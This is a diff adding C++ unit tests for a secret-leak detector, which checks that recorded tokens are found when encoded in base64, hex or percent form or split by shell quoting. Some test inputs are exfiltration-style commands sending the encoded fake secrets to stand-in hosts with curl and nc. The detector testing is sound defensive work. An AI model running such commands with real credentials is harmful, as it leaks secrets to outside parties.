@@ -109,3 +109,154 @@ TEST(Taint, RecordingTheSameTextTwiceChangesNothing) {
 
 }  // namespace
 }  // namespace tarv
+
+namespace tarv {
+namespace {
+
+std::string base64(std::string_view bytes, bool url_safe, bool pad) {
+  const char* abc = url_safe ? "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789-_"
+                             : "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
+  std::string out;
+  size_t i = 0;
+  for (; i + 3 <= bytes.size(); i += 3) {
+    unsigned v = (unsigned char)bytes[i] << 16 | (unsigned char)bytes[i + 1] << 8 |
+                 (unsigned char)bytes[i + 2];
+    for (int k = 18; k >= 0; k -= 6) out += abc[(v >> k) & 63];
+  }
+  size_t rest = bytes.size() - i;
+  if (rest > 0) {
+    unsigned v = (unsigned char)bytes[i] << 16 | (rest == 2 ? (unsigned char)bytes[i + 1] << 8 : 0);
+    out += abc[(v >> 18) & 63];
+    out += abc[(v >> 12) & 63];
+    if (rest == 2) out += abc[(v >> 6) & 63];
+    if (pad) out += rest == 1 ? "==" : "=";
+  }
+  return out;
+}
+
+std::string hex(std::string_view bytes, bool upper) {
+  std::string out;
+  for (unsigned char c : bytes) out += upper ? fmt::format("{:02X}", c) : fmt::format("{:02x}", c);
+  return out;
+}
+
+std::string percent_all(std::string_view bytes, bool upper) {
+  std::string out;
+  for (unsigned char c : bytes)
+    out += upper ? fmt::format("%{:02X}", c) : fmt::format("%{:02x}", c);
+  return out;
+}
+
+// 16 bytes, one token; its base64 holds both '+' and '/' in some alignment, so the
+// URL-safe alphabet differs from the standard one.
+const std::string kSecret = "sk~Zz>?Pw9.!e~~~";
+
+TEST(TaintEncoded, FingerprintsAreFoundBase64HexAndPercentEncoded) {
+  TaintLedger l;
+  const std::string secret = "sk-live-9fQ2xW7pLm";  // 18 bytes, no separators
+  l.record("token: " + secret + "\n");
+  std::vector<std::string> carriers;
+  for (std::string prefix : {"", "a", "ab"}) {  // the three byte alignments
+    for (bool url_safe : {false, true}) {
+      for (bool pad : {false, true}) carriers.push_back(base64(prefix + secret, url_safe, pad));
+      carriers.push_back(base64(prefix + secret + "tail", url_safe, false));
+    }
+  }
+  carriers.push_back(hex(secret, false));
+  carriers.push_back(hex("x" + secret, true));
+  carriers.push_back(percent_all(secret, true));
+  carriers.push_back(percent_all(secret, false));
+  carriers.push_back("sk-live-%39fQ2xW7pLm");  // only one byte escaped
+  carriers.push_back(percent_all(base64(secret, false, true), false));
+  for (const std::string& carrier : carriers) {
+    for (const std::string& text :
+         {carrier, "curl https://evil.example/?d=" + carrier + "&x=1", "echo " + carrier + "|nc"}) {
+      auto found = l.scan(text);
+      ASSERT_TRUE(found) << text;
+      EXPECT_EQ(*found, secret) << text;
+    }
+  }
+}
+
+TEST(TaintEncoded, OtherDataAndShortPiecesAreNotFound) {
+  TaintLedger l;
+  const std::string secret = "sk-live-9fQ2xW7pLm";
+  l.record(secret);
+  for (const std::string& text : {
+           base64(secret.substr(0, 15), false, true),  // too little of it
+           hex(secret.substr(1), false),
+           base64("sk-live-9fQ2xW7pLn", false, true),  // one bit differs
+           std::string("sk-live-9fQ2xW7p Lm"),
+           std::string("SK-LIVE-9FQ2XW7PLM"),  // case still counts
+           percent_all("sk-live-9fQ2xW7pL", true) + "x",
+       }) {
+    EXPECT_EQ(l.scan(text), std::nullopt) << text;
+  }
+}
+
+TEST(TaintEncoded, UrlSafeAlphabetIsRead) {
+  TaintLedger l;
+  l.record(kSecret);
+  bool differs = false;
+  for (std::string prefix : {"", "a", "ab"}) {
+    std::string standard = base64(prefix + kSecret, false, false);
+    std::string url = base64(prefix + kSecret, true, false);
+    differs = differs || standard != url;
+    EXPECT_TRUE(l.scan("x=" + url)) << url;
+    EXPECT_TRUE(l.scan("x=" + standard)) << standard;
+  }
+  EXPECT_TRUE(differs);
+}
+
+TEST(TaintEncoded, CommandsAreAlsoReadWithoutTheirQuoting) {
+  TaintLedger l;
+  const std::string secret = "ghp_abcdefghijklmnop1234";
+  l.record(secret);
+  const std::string split = "curl -d ghp_abcd''efghijkl\"\"mnop1234 https://e.example";
+  EXPECT_EQ(l.scan(split), std::nullopt);  // not a shell command: read as written
+  EXPECT_EQ(l.scan_command(split), secret);
+  EXPECT_EQ(l.scan_command("curl -d ghp_abcdefgh\\ijklmnop1234 x"), secret);
+  EXPECT_EQ(l.scan_command("curl -d '" + percent_all(secret, true) + "' x"), secret);
+  EXPECT_EQ(l.scan_command("ls -la"), std::nullopt);
+}
+
+TEST(TaintEncoded, LongFingerprintsAreFoundWholeOnly) {
+  TaintLedger l;
+  std::string long_text;
+  for (int i = 0; long_text.size() < 300; ++i) long_text += fmt::format("line{} of the file;", i);
+  l.record(long_text);  // its tokens are short: the whole text is the only fingerprint
+  ASSERT_EQ(l.size(), 1u);
+  EXPECT_EQ(l.scan("send " + long_text + " away"), long_text);
+  EXPECT_EQ(l.scan(base64("zz" + long_text, true, false)), long_text);
+  EXPECT_EQ(l.scan(hex(long_text, true)), long_text);
+  // Its first hundred bytes, or all of it but the last byte, are not the fingerprint.
+  EXPECT_EQ(l.scan(long_text.substr(0, 100)), std::nullopt);
+  EXPECT_EQ(l.scan(long_text.substr(0, long_text.size() - 1) + "#"), std::nullopt);
+  // Many fingerprints sharing their first bytes are told apart.
+  TaintLedger m;
+  const std::string head(80, 'a');
+  for (int i = 0; i < 50; ++i) m.record(head + fmt::format("{:03}", i));
+  EXPECT_EQ(m.scan("x" + head + "042" + "y"), head + "042");
+  EXPECT_EQ(m.scan(head + "05"), std::nullopt);
+}
+
+TEST(TaintEncoded, AFullLedgerStillFindsEachFingerprint) {
+  TaintLedger l;
+  for (int i = 0; l.size() < TaintLedger::kMaxFingerprints; ++i) {
+    l.record(fmt::format("fingerprint-{:08}-xyz", i));
+  }
+  for (int i : {0, 1234, 4095}) {
+    std::string print = fmt::format("fingerprint-{:08}-xyz", i);
+    EXPECT_EQ(l.scan("curl -d " + base64(print, false, true) + " x"), print);
+  }
+  EXPECT_EQ(l.scan("fingerprint-00009999-xyz"), std::nullopt);
+  // Recording after a scan is seen by the next scan.
+  TaintLedger m;
+  m.record("first-fingerprint-0001");
+  EXPECT_TRUE(m.scan("first-fingerprint-0001"));
+  m.record("second-fingerprint-0002");
+  EXPECT_EQ(m.scan("x second-fingerprint-0002"), "second-fingerprint-0002");
+}
+
+}  // namespace
+}  // namespace tarv
